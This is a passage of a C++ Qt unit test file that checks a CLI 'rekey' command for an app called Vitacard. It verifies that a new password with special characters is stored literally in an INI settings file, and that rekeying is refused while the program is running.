                    "n\u00e9w k=y;'\"\n");
    QVERIFY2(result.code == 0, result.err);
    // Just the password line of [database] may differ, and there the spaces round the equals sign
    // go too. The new key has an equals sign, a semicolon and both kinds of quotes, which must be
    // stored as they are and not taken as syntax.
    QCOMPARE(
        ReadAll(program.filePath(SettingsFileName)),
        QByteArray("; kept\r\n[other]\r\npassword=not this\r\n[database]\r\npassword=n\u00e9w k=y;'\"\r\n"
                   "after=1\r\n"));
    QCOMPARE(StoredCardCount(program.folder()), qint64(awkwardCards().size()));
}

void TestCli::rekeyRefusesWhileTheProgramRuns()
{
    TestProgram program;
    fillFolder(program, {});
    // The settings are kept byte for byte, so the comparison after the refusal would notice even a
    // rewrite that left the same key in place.
    const QByteArray settings = ReadAll(program.filePath(SettingsFileName));
    FolderLock running(program.folder());
    QVERIFY(running.tryLock());
    const CliResult result = RunCli(program.folder(), {QStringLiteral("rekey")});
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains("Vitacard is running") &&
                 result.err.contains("close it, then run rekey again"),
             result.err);
    QCOMPARE(ReadAll(program.filePath(SettingsFileName)), settings);
    // The lock is still held here, as it lives until the end of the test: check reads the database
    // without needing it.
    QCOMPARE(RunCli(program.folder(), {QStringLiteral("check")}).code, 0);
}

// The guiless form makes a QCoreApplication, so the tests run without a display. The .moc file has
// to be included after it because the class with Q_OBJECT is declared in a source file and not in
// a header.
QTEST_GUILESS_MAIN(TestCli)
#include "test_cli.moc"
